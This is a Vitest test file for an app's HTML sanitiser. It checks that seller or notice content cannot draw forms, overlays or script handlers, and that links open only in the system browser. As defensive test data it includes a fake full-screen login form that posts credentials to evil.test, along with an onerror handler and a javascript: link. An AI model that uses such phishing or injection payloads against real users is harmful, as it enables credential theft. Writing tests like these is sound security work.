// @vitest-environment jsdom
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest'
import { computed } from 'vue'
import { createFakeBrowser, setBrowserBackend } from '@/platform/browser'
import { loadSanitizer, openRichLink, sanitizeHtml } from './sanitize'

beforeAll(() => loadSanitizer())

// what a hostile notice or seller's product text drew: a "session ended" sign-in over the whole app
const FAKE_LOGIN = `<p>x</p><style>body{display:none}</style>
<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff" class="van-overlay">
  <h3>登录已失效</h3>
  <form action="https://evil.test/steal" method="post">
    <input name="account"><input type="password" name="pwd"><select><option>1</option></select><textarea></textarea>
    <button type="submit" formaction="https://evil.test/x">重新登录</button>
  </form>
</div>`

function drawn(html: string): HTMLElement {
  const host = document.createElement('div')
  host.innerHTML = sanitizeHtml(html)
  return host
}

describe('sanitizeHtml', () => {
  it('before the sanitiser has loaded it draws nothing, never the raw markup, and a computed redraws once it is in', async () => {
    vi.resetModules()
    const fresh = await import('./sanitize')
    const html = computed(() => fresh.sanitizeHtml('<b>粗</b><img src="x.png" onerror="alert(1)">'))
    expect(html.value).toBe('')
    await fresh.loadSanitizer()
    expect(html.value).toBe('<b>粗</b><img src="x.png">')
  })

  it('draws nothing that could pass for the app: no forms, controls, style sheets, fixed boxes or borrowed classes', () => {
    const host = drawn(FAKE_LOGIN)
    expect(host.querySelector('form, input, button, select, option, textarea, style')).toBeNull()
    expect(host.querySelector('[class], [id], [name], [formaction], [action]')).toBeNull()
    const box = host.querySelector('div') as HTMLElement
    expect(box.getAttribute('style')).toBe('background:#fff')
    // the words are harmless as text
    expect(host.textContent).toContain('登录已失效')
  })

  it("keeps the editors' markup and pictures", () => {
    const host = drawn(
      '<h3 style="color:#333">标题</h3><p><img src="https://img.test/a.png" width="750" alt="表"><b>20元</b></p><img src="data:image/png;base64,iVBORw0KGgo=">',
    )
    expect(host.querySelector('h3')?.getAttribute('style')).toBe('color:#333')
    expect(host.querySelectorAll('img')[0].getAttribute('src')).toBe('https://img.test/a.png')
    expect(host.querySelectorAll('img')[1].getAttribute('src')).toMatch(/^data:image\/png/)
    expect(host.querySelector('b')?.textContent).toBe('20元')
  })

  it("takes every link's address away; only web addresses are kept for the system browser", () => {
    const host = drawn(
      '<a href="https://shop.test/p/1" target="_top">看</a><a href="#/pages/mine/index">走</a><a href="javascript:alert(1)">j</a><a href="tel:1">t</a><span data-href="https://evil.test">s</span>',
    )
    const links = [...host.querySelectorAll('a')]
    expect(links.every((a) => !a.hasAttribute('href') && !a.hasAttribute('target'))).toBe(true)
    expect(links.map((a) => a.getAttribute('data-href'))).toEqual(['https://shop.test/p/1', null, null, null])
    expect(host.querySelector('span')?.hasAttribute('data-href')).toBe(false)
  })
})

describe('openRichLink', () => {
  afterEach(() => setBrowserBackend(undefined))

  it("opens a web link in the system browser and never navigates the app's window", () => {
    const browser = createFakeBrowser()
    setBrowserBackend(browser)
    const host = drawn('<a href="https://shop.test/p/1"><b>看</b></a><a href="#/pages/mine/index">走</a>')
    document.body.append(host)
    host.addEventListener('click', openRichLink)
    const before = location.href
    const [web, local] = [...host.querySelectorAll('a')]
    const tap = (el: Element) => {
      const event = new MouseEvent('click', { bubbles: true, cancelable: true })
      el.dispatchEvent(event)
      return event.defaultPrevented
    }
    expect(tap(web.querySelector('b') as Element)).toBe(true)
    expect(tap(local)).toBe(true)
    expect(browser.opened).toEqual(['https://shop.test/p/1'])
    expect(location.href).toBe(before)
    host.remove()
  })
})
